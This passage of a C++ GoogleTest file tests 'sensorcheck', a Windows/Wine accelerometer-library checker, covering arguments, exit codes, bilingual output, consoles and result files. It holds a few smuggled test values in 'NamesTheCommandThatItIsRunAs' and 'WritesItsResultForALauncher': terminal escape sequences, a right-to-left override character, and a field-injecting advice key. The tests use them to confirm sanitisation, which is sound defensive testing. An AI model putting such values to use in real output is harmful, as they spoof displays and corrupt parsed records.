        RemoveTreePath(tree, "");
    }
}

// The Windows bridge on a Sensor API without an accelerometer: its advice
// stands under "what to do" in place of the check's general one.
TEST_F(SensorCheckTest, PrintsTheDescriptionsAdviceInPlaceOfItsOwn)
{
    if (!FakeSensorApiAllowed())
        GTEST_SKIP() << "the fake Sensor API is registered only under Wine";
    ASSERT_TRUE(UseFakeSensorApi()) << "no sensor";
    InstallSensorLibrary(SENSOR_BRIDGE_WINDOWS);
    // In English; SaysTheBridgesAdviceInTheUsersLanguage has it in either language.
    bool japanese = false;
    CheckRun run = RunSensorCheck(L"--seconds 1 --lang en");
    EXPECT_EQ(static_cast<DWORD>(CHECK_NO_SAMPLES), run.ExitCode) << run.Raw;
    std::string label = japanese ? "対処方法" : "what to do";
    EXPECT_TRUE(Holds(run, label + " This machine may have no accelerometer, or its driver is not installed", japanese))
        << run.Raw;
    EXPECT_FALSE(Holds(run, japanese ? "そのドライバーまたはサービスが動作している" : "its driver or service runs",
                       japanese))
        << "the general advice gives way: " << run.Raw;
    EXPECT_EQ(std::string::npos, run.Raw.find("advice:")) << run.Raw;
}

TEST_F(SensorCheckTest, PrintsAStatisticsRowPerField)
{
    // Averaged X alternates between 510 and 511: mean 510.50, spread 0.50. Raw Y runs 511, 513,
    // 513, 515, 515, 512, 512, 514, 514, 516: the sum of 5135 gives the mean 513.50, and squared
    // deviations of 22.5 over 10 samples give a variance of 2.25 and a spread of 1.50. The spread
    // is thus the standard deviation, divided by the number of samples.
    QueueResting(510, 511, 0, 40);
    CheckRun run = RunSensorCheck(L"--seconds 1");
    EXPECT_EQ(static_cast<DWORD>(CHECK_WORKS), run.ExitCode) << run.Output;
    // The program's columns are padded, but Flattened has reduced each gap to one space, so a row
    // can be searched for as plain text.
    for (const char *row : {"field min max mean spread", "PresentState 0 0 0.00 0.00",
                            "LatestAccelDataX 510 511 510.50 0.50", "LatestRawAccelDataY 511 516 513.50 1.50",
                            "Temperature 40 40 40.00 0.00", "LatestZeroG_Y 511 511 511.00 0.00",
                            "calibrated y 0 1 0.50 0.50"})
        EXPECT_NE(std::string::npos, run.Output.find(row)) << row << " in: " << run.Output;
}

TEST_F(SensorCheckTest, RefusesBadArgumentsWithItsUsage)
{
    // 0 and 3601 lie just outside the accepted 1 to 3600, and "2x" begins with a valid number, so
    // a parser that stops at the first letter would let it through.
    const std::vector<std::pair<std::wstring, std::string>> cases = {
        {L"--seconds", "a value is missing after \"--seconds\""},
        {L"--seconds 0", "--seconds takes a whole number from 1 to 3600, not \"0\""},
        {L"--seconds 3601", "not \"3601\""},
        {L"--seconds 2x", "not \"2x\""},
        {L"--seconds -1", "not \"-1\""},
        {L"--record", "a value is missing after \"--record\""},
        {L"--bogus", "unknown argument \"--bogus\""},
        {L"extra", "unknown argument \"extra\""},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(Narrow(c.first));
        CheckRun run = RunSensorCheck(c.first);
        EXPECT_EQ(static_cast<DWORD>(CHECK_BAD_ARGUMENTS), run.ExitCode) << run.Output;
        EXPECT_NE(std::string::npos, run.Output.find(c.second)) << run.Output;
        EXPECT_NE(std::string::npos, run.Output.find("Usage: sensorcheck [--seconds N] [--record FILE]"))
            << run.Output;
        // The refusal has to come before the library is sampled; otherwise a typing error would
        // cost a whole run.
        EXPECT_EQ(std::string::npos, run.Output.find("Sampling")) << "nothing is sampled";
    }
}

TEST_F(SensorCheckTest, HelpListsEveryExitCode)
{
    CheckRun run = RunSensorCheck(L"--help");
    EXPECT_EQ(static_cast<DWORD>(CHECK_WORKS), run.ExitCode);
    // The numbers are written out here and not taken from the constants, so renumbering an exit
    // code breaks this test. Scripts that read the codes depend on them.
    for (const char *line : {"0 the sensor works", "1 the trace file could not be written", "2 bad arguments",
                             "3 no library file at the path", "4 the file is not a 32-bit DLL",
                             "5 Windows does not load the library",
                             "6 the library lacks the export ShockproofGetAccelerometerData",
                             "7 every call returned 0: no samples", "8 the library writes past the 20-byte record",
                             "9 the readings are frozen", "10 the zero-g references are implausible",
                             "11 the temperature is implausible", "12 at rest, calibrated y is beyond the dead zone",
                             "13 a call into the library does not return", "14 the library crashes"})
        EXPECT_NE(std::string::npos, run.Output.find(line)) << line << " in: " << run.Output;
    EXPECT_NE(std::string::npos, run.Output.find("--overwrite let --record replace a FILE that is there"))
        << run.Output;
}

// The entry's language is the one it set up (LANG, and the build's locale for
// Japanese); a system that fell back to English would test nothing new.
TEST_F(SensorCheckTest, RunsInTheLanguageOfItsEntry)
{
    char wanted[8] = "";
    GetEnvironmentVariableA("TAMBRILO_TEST_LANGUAGE", wanted, sizeof(wanted));
    if (wanted[0] == '\0')
        GTEST_SKIP() << "run outside ctest: no language asked for";
    EXPECT_EQ(strcmp(wanted, "ja") == 0, SystemSpeaksJapanese())
        << "TAMBRILO_TEST_LANGUAGE=" << wanted << " but Windows' display language is 0x" << std::hex
        << GetUserDefaultUILanguage() << " (is the build's ja_JP.UTF-8 locale there?)";
}

TEST_F(SensorCheckTest, RefusesALanguageWithoutATableInTheSystemLanguage)
{
    bool japanese = SystemSpeaksJapanese();
    const struct {
        const wchar_t *Arguments;
        DWORD ExitCode;
        const char *English;
        const char *Japanese;
    } cases[] = {
        {L"--lang xx", CHECK_BAD_ARGUMENTS, "sensorcheck: --lang takes ja or en, not \"xx\"",
         "sensorcheck: --lang には ja または en を指定してください (「xx」は使えません)"},
        {L"--lang", CHECK_BAD_ARGUMENTS, "sensorcheck: a value is missing after \"--lang\"",
         "sensorcheck: 「--lang」の後に値がありません"},
        {L"--lang en --lang xx", CHECK_BAD_ARGUMENTS, "not \"xx\"", "(「xx」は使えません)"},
        {L"--lang en --seconds 0", CHECK_BAD_ARGUMENTS, "--seconds takes a whole number from 1 to 3600, not \"0\"",
         NULL},
        {L"--lang ja --seconds 0", CHECK_BAD_ARGUMENTS, NULL,
         "--seconds には 1～3600 の整数を指定してください (「0」は使えません)"},
        {L"--lang ja --help", CHECK_WORKS, NULL,
         "使い方: sensorcheck [--seconds N] [--record FILE] [--overwrite] [--lang ja|en]"},
        {L"--help --lang EN", CHECK_WORKS, "Usage: sensorcheck [--seconds N] [--record FILE] [--overwrite] [--lang ja|en]",
         NULL},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(Narrow(c.Arguments));
        CheckRun run = RunSensorCheck(c.Arguments);
        EXPECT_EQ(c.ExitCode, run.ExitCode) << run.Raw;
        // A case in one language holds whatever the system speaks.
        bool inJapanese = c.English == NULL || (c.Japanese != NULL && japanese);
        EXPECT_TRUE(Holds(run, inJapanese ? c.Japanese : c.English, inJapanese)) << run.Raw;
    }
}

// UTF-8 to a pipe, its lines ended by CR LF, in either language: the Japanese
// bytes are UTF-8's, not a code page's.
TEST_F(SensorCheckTest, WritesUtf8ToAPipeInEitherLanguage)
{
    for (const wchar_t *language : {L"ja", L"en"}) {
        SCOPED_TRACE(Narrow(language));
        CheckRun run = RunSensorCheck(std::wstring(L"--help --lang ") + language);
        ASSERT_FALSE(run.Raw.empty());
        EXPECT_NE(0, MultiByteToWideChar(CP_UTF8, MB_ERR_INVALID_CHARS, run.Raw.data(),
                                         static_cast<int>(run.Raw.size()), NULL, 0))
            << "not UTF-8: " << run.Raw;
        for (size_t at = run.Raw.find('\n'); at != std::string::npos; at = run.Raw.find('\n', at + 1))
            ASSERT_TRUE(at > 0 && run.Raw[at - 1] == '\r') << "a line end without CR at byte " << at;
        if (lstrcmpW(language, L"ja") == 0) {
            EXPECT_NE(std::string::npos, run.Raw.find("\xE7\xB5\x82\xE4\xBA\x86\xE3\x82\xB3\xE3\x83\xBC\xE3\x83\x89"))
                << "\"終了コード\" in UTF-8";
        }
        EXPECT_EQ(std::string::npos, run.Raw.find('?')) << "nothing replaced by a code page's default character";
    }
}

// The characters on the screen of a console that the real sensorcheck.exe
// had to itself, read through the console's own interface once it ended.
std::wstring ConsoleScreenOfACheck(const std::wstring &arguments, DWORD *exitCode = NULL)
{
    std::wstring exe = BesideThisProgram(L"sensorcheck.exe");
    std::wstring commandLine = L"\"" + exe + L"\" " + arguments;
    STARTUPINFOW si = {};
    si.cb = sizeof(si);
    si.dwFlags = STARTF_USESHOWWINDOW;
    si.wShowWindow = SW_HIDE;
    PROCESS_INFORMATION pi = {};
    if (!CreateProcessW(exe.c_str(), &commandLine[0], NULL, NULL, FALSE, CREATE_NEW_CONSOLE, NULL, NULL, &si, &pi)) {
        ADD_FAILURE() << "starting sensorcheck.exe: error " << GetLastError();
        return L"";
    }
    // Attached while it runs, this process keeps the console after it ends.
    FreeConsole();
    BOOL attached = FALSE;
    for (DWORD waited = 0; !attached && waited < 10000; waited += 10) {
        attached = AttachConsole(pi.dwProcessId);
        if (!attached)
            Sleep(10);
    }
    EXPECT_EQ(WAIT_OBJECT_0, WaitForSingleObject(pi.hProcess, 60000));
    if (exitCode != NULL && !GetExitCodeProcess(pi.hProcess, exitCode))
        *exitCode = 0xFFFFFFFF;
    CloseHandle(pi.hProcess);
    CloseHandle(pi.hThread);
    std::wstring screen;
    if (!attached) {
        ADD_FAILURE() << "AttachConsole: error " << GetLastError();
        return screen;
    }
    HANDLE hOut = CreateFileW(L"CONOUT$", GENERIC_READ | GENERIC_WRITE, FILE_SHARE_READ | FILE_SHARE_WRITE, NULL,
                              OPEN_EXISTING, 0, NULL);
    CONSOLE_SCREEN_BUFFER_INFO info;
    if (hOut != INVALID_HANDLE_VALUE && GetConsoleScreenBufferInfo(hOut, &info)) {
        DWORD cells = static_cast<DWORD>(info.dwSize.X) * static_cast<DWORD>(info.dwCursorPosition.Y + 1);
        screen.resize(cells);
        DWORD read = 0;
        ReadConsoleOutputCharacterW(hOut, &screen[0], cells, COORD{0, 0}, &read);
        screen.resize(read);
    } else {
        ADD_FAILURE() << "the console's screen: error " << GetLastError();
    }
    if (hOut != INVALID_HANDLE_VALUE)
        CloseHandle(hOut);
    FreeConsole();
    return screen;
}

std::string Utf8(const std::wstring &text)
{
    std::string bytes(text.size() * 3 + 1, '\0');
    int length = WideCharToMultiByte(CP_UTF8, 0, text.c_str(), static_cast<int>(text.size()), &bytes[0],
                                     static_cast<int>(bytes.size()), NULL, NULL);
    bytes.resize(length > 0 ? static_cast<size_t>(length) : 0);
    return bytes;
}

// --tilt is guarded as the plain check and --describe are: the same fenced
// description buffer, record guard, watchdog and crash report, so a broken
// library ends each mode with the same finding and exit code wherever the
// mode's calls reach the fault (--describe makes one call, --tilt, in a
// console of its own, a few before its first Enter).
TEST_F(SensorCheckTest, EachModeIsGuardedAlikeAgainstABrokenLibrary)
{
    const struct {
        const char *Name;
        const wchar_t *Library;
        const char *Units;          // SENSOR_FIXTURE_OVERRUN_UNITS, or NULL
        CheckExit Describe, Plain, Tilt;
        const char *Finding;
    } cases[] = {
        {"a description 8 units too long", L"SensorFixture_DescribeOverrun.dll", "8", CHECK_CRASHES, CHECK_CRASHES,
         CHECK_CRASHES, "It wrote past the end of the 2048 characters that it was given for its description."},
        {"a description 64 units too long", L"SensorFixture_DescribeOverrun.dll", "64", CHECK_CRASHES,
         CHECK_CRASHES, CHECK_CRASHES, "It wrote past the end of the 2048 characters"},
        {"a description 4096 units too long", L"SensorFixture_DescribeOverrun.dll", "4096", CHECK_CRASHES,
         CHECK_CRASHES, CHECK_CRASHES, "It wrote past the end of the 2048 characters"},
        {"a record 4 bytes too long", L"SensorFixture_Overrun.dll", NULL, CHECK_WRITES_PAST_RECORD,
         CHECK_WRITES_PAST_RECORD, CHECK_WRITES_PAST_RECORD, "the library wrote past the 20-byte record"},
        {"the third call crashes", L"SensorFixture_Crashes.dll", NULL, CHECK_WORKS, CHECK_CRASHES, CHECK_CRASHES,
         "The library crashed in its sample call"},
        {"the third call never returns", L"SensorFixture_Hangs.dll", NULL, CHECK_WORKS, CHECK_HANGS, CHECK_HANGS,
         "has not returned after 5 s"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.Name);
        InstallFileAsSensorLibrary(c.Library);
        SetEnvironmentVariableA("SENSOR_FIXTURE_OVERRUN_UNITS", c.Units);
        const struct {
            const wchar_t *Arguments;
            CheckExit Code;
        } modes[] = {{L"--describe --lang en", c.Describe}, {L"--seconds 1 --lang en", c.Plain}};
        for (const auto &mode : modes) {
            SCOPED_TRACE(Narrow(mode.Arguments));
            CheckRun run = RunSensorCheck(mode.Arguments, 30000);
            EXPECT_EQ(static_cast<DWORD>(mode.Code), run.ExitCode) << run.Output;
            if (mode.Code != CHECK_WORKS) {
                EXPECT_NE(std::string::npos, run.Output.find(c.Finding)) << run.Output;
            }
        }
        SCOPED_TRACE("--tilt");
        DWORD code = 0;
        std::string screen = Flattened(Utf8(ConsoleScreenOfACheck(L"--tilt --lang en", &code)));
        EXPECT_EQ(static_cast<DWORD>(c.Tilt), code) << screen;
        EXPECT_NE(std::string::npos, screen.find(Flattened(c.Finding))) << screen;
    }
    SetEnvironmentVariableA("SENSOR_FIXTURE_OVERRUN_UNITS", NULL);
}

// To a console the text goes whole, through WriteConsoleW, whatever the
// console's code page: the Japanese characters are on the screen as written.
TEST_F(SensorCheckTest, WritesWholeCharactersToAConsoleInEitherLanguage)
{
    InstallSensorLibrary(SENSOR_STANDIN);
    ResetStandIn(STANDIN_MODE_SIMULATE);
    const struct {
        const wchar_t *Language;
        std::vector<std::string> Said;
    } cases[] = {
        {L"ja", {"TAMBRILO センサー チェック: C:\\WINDOWS\\system32\\Sensor.DLL", "1 秒に 10 回、1 秒間サンプリングします",
                 "0 を返したのは 0 回、x", "結果: センサーは正常に動作しています (終了コード 0)。"}},
        {L"en", {"TAMBRILO sensor check of C:\\WINDOWS\\system32\\Sensor.DLL", "10 of 10 calls, 0 returned 0",
                 "Result: the sensor works (exit code 0)."}},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(Narrow(c.Language));
        std::string screen = WithoutSpaces(Utf8(ConsoleScreenOfACheck(std::wstring(L"--seconds 1 --lang ") +
                                                                      c.Language)));
        for (const std::string &phrase : c.Said)
            EXPECT_NE(std::string::npos, screen.find(WithoutSpaces(phrase))) << phrase << " on: " << screen;
    }
}

// Started in a console of its own, as a double-click starts it, the check
// waits for a key at its end, in the language it speaks; in a console that cmd
// shares, it ends at once (from a pipe every other test shows it).
TEST_F(SensorCheckTest, WaitsForAKeyOnlyInAConsoleOfItsOwn)
{
    InstallSensorLibrary(SENSOR_MISSING);
    std::wstring exe = BesideThisProgram(L"sensorcheck.exe");
    const struct {
        const char *Name;
        std::wstring CommandLine;
        bool Waits;
        const char *Said;
    } cases[] = {
        {"its own console, English", L"\"" + exe + L"\" --lang en", true, "Press a key to close this window."},
        {"its own console, Japanese", L"\"" + exe + L"\" --lang ja", true, "キーを押すとこのウィンドウを閉じます。"},
        {"a console that cmd shares", L"cmd.exe /c \"\"" + exe + L"\" --lang en\"", false, ""},
    };
    // Long enough for the check of a missing file to end; the check counts the
    // console's processes at its end, before this program attaches.
    const DWORD endsWithinMs = 4000;
    for (const auto &c : cases) {
        SCOPED_TRACE(c.Name);
        std::wstring commandLine = c.CommandLine;
        // Shown, as a double-click shows it (on this entry's own desktop).
        STARTUPINFOW si = {};
        si.cb = sizeof(si);
        PROCESS_INFORMATION pi = {};
        ASSERT_TRUE(CreateProcessW(NULL, &commandLine[0], NULL, NULL, FALSE, CREATE_NEW_CONSOLE, NULL, NULL, &si, &pi))
            << "error " << GetLastError();
        DWORD waited = WaitForSingleObject(pi.hProcess, endsWithinMs);
        if (!c.Waits) {
            EXPECT_EQ(WAIT_OBJECT_0, waited) << "it ends without a key";
        } else {
            EXPECT_EQ(static_cast<DWORD>(WAIT_TIMEOUT), waited) << "it ended without waiting for a key";
            FreeConsole();
            if (waited == WAIT_TIMEOUT && AttachConsole(pi.dwProcessId)) {
                HANDLE hOut = CreateFileW(L"CONOUT$", GENERIC_READ | GENERIC_WRITE, FILE_SHARE_READ | FILE_SHARE_WRITE,
                                          NULL, OPEN_EXISTING, 0, NULL);
                HANDLE hIn = CreateFileW(L"CONIN$", GENERIC_READ | GENERIC_WRITE, FILE_SHARE_READ | FILE_SHARE_WRITE,
                                         NULL, OPEN_EXISTING, 0, NULL);
                CONSOLE_SCREEN_BUFFER_INFO info;
                std::wstring screen;
                if (GetConsoleScreenBufferInfo(hOut, &info)) {
                    DWORD cells = static_cast<DWORD>(info.dwSize.X) * static_cast<DWORD>(info.dwCursorPosition.Y + 1);
                    screen.resize(cells);
                    DWORD read = 0;
                    ReadConsoleOutputCharacterW(hOut, &screen[0], cells, COORD{0, 0}, &read);
                    screen.resize(read);
                }
                EXPECT_NE(std::string::npos, WithoutSpaces(Utf8(screen)).find(WithoutSpaces(c.Said)))
                    << Utf8(screen);
                EXPECT_EQ(static_cast<DWORD>(WAIT_TIMEOUT), WaitForSingleObject(pi.hProcess, 200))
                    << "still waiting once this program shares the console";
                INPUT_RECORD key[2] = {};
                for (int i = 0; i < 2; i++) {
                    key[i].EventType = KEY_EVENT;
                    key[i].Event.KeyEvent.bKeyDown = i == 0;
                    key[i].Event.KeyEvent.wRepeatCount = 1;
                    key[i].Event.KeyEvent.wVirtualKeyCode = VK_SPACE;
                    key[i].Event.KeyEvent.uChar.UnicodeChar = L' ';
                }
                DWORD written = 0;
                EXPECT_TRUE(WriteConsoleInputW(hIn, key, 2, &written)) << "error " << GetLastError();
                EXPECT_EQ(WAIT_OBJECT_0, WaitForSingleObject(pi.hProcess, 10000)) << "a key ends it";
                CloseHandle(hIn);
                CloseHandle(hOut);
                FreeConsole();
            }
        }
        if (WaitForSingleObject(pi.hProcess, 0) != WAIT_OBJECT_0)
            TerminateProcess(pi.hProcess, 0xDEAD);
        DWORD code = 0;
        WaitForSingleObject(pi.hProcess, 5000);
        GetExitCodeProcess(pi.hProcess, &code);
        EXPECT_EQ(static_cast<DWORD>(CHECK_NO_LIBRARY), code) << "cmd passes on the check's code";
        CloseHandle(pi.hProcess);
        CloseHandle(pi.hThread);
    }
}

// Told the command it is run as (by the Linux launcher), the usage and the
// argument errors name that command and leave out the source tree's tools; a
// name that cannot be shown as it is, is not used.
TEST_F(SensorCheckTest, NamesTheCommandThatItIsRunAs)
{
    const struct {
        const wchar_t *Command;     // NULL: not set
        const wchar_t *Arguments;
        std::vector<std::string> Said;
        std::vector<std::string> NotSaid;
    } cases[] = {
        {NULL, L"--help --lang en",
         {"Usage: sensorcheck [--seconds N] [--record FILE]", "sensorcheck --describe", "tools/plot_trace.py draws"},
         {}},
        {L"tambrilo --check", L"--help --lang en",
         {"Usage: tambrilo --check [--seconds N] [--record FILE] [--overwrite] [--lang ja|en]",
          "tambrilo --check --describe", "tambrilo --check --help", "a CSV trace of the readings to send with a report",
          "--overwrite let --record replace a FILE that is there", "14 the library crashes"},
         {"sensorcheck", "tools/", "stand-in", "TAMBRILO_SENSOR_REPLAY"}},
        {L"tambrilo --check", L"--bogus --lang en",
         {"tambrilo --check: unknown argument \"--bogus\"", "Usage: tambrilo --check"}, {"sensorcheck"}},
        {L"tambrilo --check", L"--lang en --lang xx", {"tambrilo --check: --lang takes ja or en, not \"xx\""},
         {"sensorcheck"}},
        {L"tambrilo\x1b[2J --check", L"--help --lang en", {"Usage: sensorcheck [--seconds N]"}, {"[2J"}},
        {L"tambrilo \x202E--check", L"--help --lang en", {"Usage: sensorcheck [--seconds N]"}, {"tambrilo"}},
        {L"", L"--help --lang en", {"Usage: sensorcheck [--seconds N]"}, {}},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.Command != NULL ? Narrow(c.Command) : "not set");
        SetEnvironmentVariableW(L"TAMBRILO_CHECK_COMMAND", c.Command);
        CheckRun run = RunSensorCheck(c.Arguments);
        for (const std::string &phrase : c.Said)
            EXPECT_NE(std::string::npos, run.Output.find(phrase)) << "missing \"" << phrase << "\" in: " << run.Output;
        for (const std::string &phrase : c.NotSaid)
            EXPECT_EQ(std::string::npos, run.Output.find(phrase)) << "\"" << phrase << "\" in: " << run.Output;
    }
    SetEnvironmentVariableW(L"TAMBRILO_CHECK_COMMAND", NULL);
}

// GetTempPathW ends its result with a backslash, so the name can follow directly. The name is the
// same in each run, so a file left by an earlier run may still be there.
std::wstring TempPath(const wchar_t *name)
{
    wchar_t folder[MAX_PATH];
    GetTempPathW(MAX_PATH, folder);
    return std::wstring(folder) + L"tambrilo_check_" + name;
}

TEST_F(SensorCheckTest, ATraceThatCannotBeWrittenIsAProblemOfItsOwn)
{
    InstallSensorLibrary(SENSOR_STANDIN);
    ResetStandIn(STANDIN_MODE_SIMULATE);
    // The sensor itself works here, so the trace is the only thing that can decide the exit code.
    // Error 3 is Windows' code for a path that does not exist.
    CheckRun run = RunSensorCheck(L"--seconds 1 --record \"C:\\no such folder\\trace.csv\"");
    EXPECT_EQ(static_cast<DWORD>(CHECK_TRACE_NOT_WRITTEN), run.ExitCode) << run.Output;
    EXPECT_NE(std::string::npos, run.Output.find("The trace C:\\no such folder\\trace.csv cannot be written"))
        << run.Output;
    EXPECT_NE(std::string::npos, run.Output.find("(error 3)")) << run.Output;
    // The second half needs the Linux file system, which Wine shows as drive Z:.
    if (!RunningUnderWine())
        return;
    // Linux's /dev/full fails every write as a full disk does.
    run = RunSensorCheck(L"--seconds 1 --overwrite --record Z:\\dev\\full");
    EXPECT_EQ(static_cast<DWORD>(CHECK_TRACE_NOT_WRITTEN), run.ExitCode) << run.Output;
    char disk[64];
    // The expected number comes from the Windows constant, so the failed Linux write must arrive
    // as the disk-full error and not merely as some error.
    wsprintfA(disk, "(error %lu)", static_cast<DWORD>(ERROR_DISK_FULL));
    EXPECT_NE(std::string::npos, run.Output.find(disk)) << run.Output;
}

// The result file's name=value lines, or none when it is not there.
std::map<std::string, std::string> ResultLines(const std::wstring &path, std::string *raw)
{
    std::map<std::string, std::string> lines;
    raw->clear();
    HANDLE hFile = CreateFileW(path.c_str(), GENERIC_READ, FILE_SHARE_READ, NULL, OPEN_EXISTING, 0, NULL);
    if (hFile == INVALID_HANDLE_VALUE)
        return lines;
    char chunk[4096];
    DWORD got = 0;
    while (ReadFile(hFile, chunk, sizeof(chunk), &got, NULL) && got > 0)
        raw->append(chunk, got);
    CloseHandle(hFile);
    size_t at = 0;
    while (at < raw->size()) {
        size_t end = raw->find('\n', at);
        std::string line = raw->substr(at, end == std::string::npos ? std::string::npos : end - at);
        size_t equals = line.find('=');
        if (equals != std::string::npos)
            lines[line.substr(0, equals)] = line.substr(equals + 1);
        at = end == std::string::npos ? raw->size() : end + 1;
    }
    return lines;
}

// --result FILE: the outcome and the findings as name=value lines, whatever the
// mode and however the check ends (a bad argument, a verdict on the file, the
// bridge's advice, a hang), and a file that cannot be written said as a problem.
TEST_F(SensorCheckTest, WritesItsResultForALauncher)
{
    const std::wstring path = TempPath(L"result.txt");
    DeleteFileW(path.c_str());
    const std::wstring quoted = L"\"" + path + L"\"";
    const struct {
        const char *Name;
        void (*Install)();
        const wchar_t *Arguments;
        CheckExit ExitCode;
        std::vector<std::pair<std::string, std::string>> Lines;     // a value "*" only needs to be there
    } cases[] = {
        {"a bad argument", [] { InstallSensorLibrary(SENSOR_STANDIN); }, L"--bogus --lang ja", CHECK_BAD_ARGUMENTS,
         {{"outcome", "bad-arguments"}, {"language", "ja"}, {"verdict", "引数が正しくありません"}, {"bridge", ""}}},
        {"no file", [] { InstallSensorLibrary(SENSOR_MISSING); }, L"--seconds 1 --lang en", CHECK_NO_LIBRARY,
         {{"outcome", "no-library"}, {"verdict", "no library file at the path"}, {"language", "en"},
          {"library", "C:\\WINDOWS\\system32\\Sensor.DLL"}, {"advice", "*"}, {"setting", ""}}},
        {"the Linux bridge without a device", [] { InstallSensorLibrary(SENSOR_BRIDGE_LINUX); },
         L"--describe --lang en", CHECK_NO_SAMPLES,
         {{"outcome", "no-samples"}, {"bridge", "SensorBridgeLinux"}, {"problem", "*"}, {"advice", "*"},
          {"advice-key", "*"}}},
        {"a call that never returns", [] { InstallFileAsSensorLibrary(L"SensorFixture_Hangs.dll"); },
         L"--seconds 1 --lang en", CHECK_HANGS, {{"outcome", "hangs"}, {"exit", "13"}}},
        {"a described bridge", [] { InstallFileAsSensorLibrary(L"SensorFixture_Described.dll"); },
         L"--seconds 1 --lang en", CHECK_WORKS,
         {{"outcome", "works"}, {"exit", "0"}, {"bridge", "fixture bridge"}, {"source", "not opened yet"}}},
    };
    FakeTree empty;
    ASSERT_TRUE(MakeFakeTree(&empty));
    SetEnvironmentVariableW(L"TAMBRILO_SYSFS_ROOT", TreeRoot(empty).c_str());
    for (const auto &c : cases) {
        SCOPED_TRACE(c.Name);
        c.Install();
        CheckRun run = RunSensorCheck(std::wstring(c.Arguments) + L" --result " + quoted);
        EXPECT_EQ(static_cast<DWORD>(c.ExitCode), run.ExitCode) << run.Raw;
        std::string raw;
        std::map<std::string, std::string> lines = ResultLines(path, &raw);
        DeleteFileW(path.c_str());
        EXPECT_EQ(0u, raw.rfind("format=tambrilo-check 1\nexit=", 0)) << raw;
        EXPECT_EQ(std::string::npos, raw.find('\r')) << raw;
        EXPECT_NE(0, raw.compare(0, 3, "\xEF\xBB\xBF")) << "no byte-order mark";
        EXPECT_EQ(std::to_string(c.ExitCode), lines["exit"]) << raw;
        for (const char *name : {"format", "exit", "outcome", "verdict", "language", "library", "file", "bridge",
                                 "source", "location", "problem", "advice", "advice-key", "setting"})
            EXPECT_EQ(1u, lines.count(name)) << name << " in:\n" << raw;
        for (const auto &line : c.Lines) {
            if (line.second == "*")
                EXPECT_FALSE(lines[line.first].empty()) << line.first << " in:\n" << raw;
            else
                EXPECT_EQ(line.second, lines[line.first]) << raw;
        }
    }
    SetEnvironmentVariableW(L"TAMBRILO_SYSFS_ROOT", NULL);
    RemoveTreePath(empty, "");

    // A hostile description's line ends and controls stay inside their value.
    InstallFileAsSensorLibrary(L"SensorFixture_Described.dll");
    SetEnvironmentVariableW(L"SENSOR_FIXTURE_ADVICE_KEY", L"linux-permission; file=/sys/x\x1b[2J");
    CheckRun run = RunSensorCheck(L"--describe --result " + quoted);
    SetEnvironmentVariableW(L"SENSOR_FIXTURE_ADVICE_KEY", NULL);
    std::string raw;
    std::map<std::string, std::string> lines = ResultLines(path, &raw);
    DeleteFileW(path.c_str());
    EXPECT_EQ(std::string::npos, raw.find('\x1b')) << raw;

    // Nowhere to write it: said, and the code of a file not written where nothing else went wrong.
    InstallSensorLibrary(SENSOR_MISSING);
    run = RunSensorCheck(L"--seconds 1 --lang en --result \"C:\\no such folder\\result.txt\"");
    EXPECT_EQ(static_cast<DWORD>(CHECK_NO_LIBRARY), run.ExitCode) << run.Output;
    EXPECT_NE(std::string::npos, run.Output.find("The result file C:\\no such folder\\result.txt cannot be written"))
        << run.Output;
    InstallFileAsSensorLibrary(L"SensorFixture_Described.dll");
    run = RunSensorCheck(L"--describe --lang en --result \"C:\\no such folder\\result.txt\"");
    EXPECT_EQ(static_cast<DWORD>(CHECK_TRACE_NOT_WRITTEN), run.ExitCode) << run.Output;
    EXPECT_NE(std::string::npos, run.Output.find("(exit code 1)")) << run.Output;
}

// Replaces whatever is at the path and writes the text without its terminating zero, so that
// ReadWholeFile returns exactly the text.
void WriteText(const std::wstring &path, const char *text)
{
    HANDLE hFile = CreateFileW(path.c_str(), GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, FILE_ATTRIBUTE_NORMAL, NULL);
    ASSERT_NE(INVALID_HANDLE_VALUE, hFile) << "error " << GetLastError();
    DWORD written = 0;
    EXPECT_TRUE(WriteFile(hFile, text, lstrlenA(text), &written, NULL));
    CloseHandle(hFile);
}

TEST_F(SensorCheckTest, RecordsOverAFileThatIsThereOnlyWhenToldTo)
{
    InstallSensorLibrary(SENSOR_STANDIN);
    ResetStandIn(STANDIN_MODE_SIMULATE);
    std::wstring notes = TempPath(L"notes.txt"), folder = TempPath(L"folder");
    const char *text = "my notes\r\n";
    WriteText(notes, text);
    CreateDirectoryW(folder.c_str(), NULL);
    // The first two cases look for different parts of one refusal, the reason and the remedy. The
    // last shows that --overwrite does not extend to folders.
    const struct {
        std::wstring Arguments;
        std::string Said;
    } refusals[] = {
        {L"--record \"" + notes + L"\"", Narrow(notes) + " is there already, and --record does not replace a file"},
        {L"--record \"" + notes + L"\" --seconds 1", "add --overwrite to replace it with the trace"},
        {L"--record \"" + folder + L"\"", Narrow(folder) + " is a folder"},
        {L"--overwrite --record \"" + folder + L"\"", Narrow(folder) + " is a folder"},
    };
    for (const auto &c : refusals) {
        SCOPED_TRACE(Narrow(c.Arguments));
        CheckRun run = RunSensorCheck(c.Arguments);
        EXPECT_EQ(static_cast<DWORD>(CHECK_BAD_ARGUMENTS), run.ExitCode) << run.Output;
        EXPECT_NE(std::string::npos, run.Output.find(c.Said)) << run.Output;
        EXPECT_EQ(std::string::npos, run.Output.find("Sampling")) << "refused before the check: " << run.Output;
        // Checked after each refusal, because opening the file for writing before refusing would
        // already have emptied it.
        EXPECT_EQ(text, ReadWholeFile(notes));
    }

    // The same path that was refused above is accepted with --overwrite, and the notes give way to
    // the trace.
    CheckRun run = RunSensorCheck(L"--seconds 1 --overwrite --record \"" + notes + L"\"");
    EXPECT_EQ(static_cast<DWORD>(CHECK_WORKS), run.ExitCode) << run.Output;
    Trace trace;
    TraceProblem problem;
    EXPECT_TRUE(LoadTrace(notes.c_str(), &trace, &problem)) << Narrow(problem.Text);
    // One second of sampling at one call per 100 ms. Had any of the notes survived, the file would
    // not hold just these ten samples.
    EXPECT_EQ(10u, trace.Count);
    FreeTrace(&trace);
    DeleteFileW(notes.c_str());
    RemoveDirectoryW(folder.c_str());
}

// Call k of the replaying run gets sample k of the recording, field for field,
// as long as both runs kept their schedule within a third of an interval;
// a call that a loaded machine woke far off schedule gets the sample whose
// time had come, and that is checked instead.
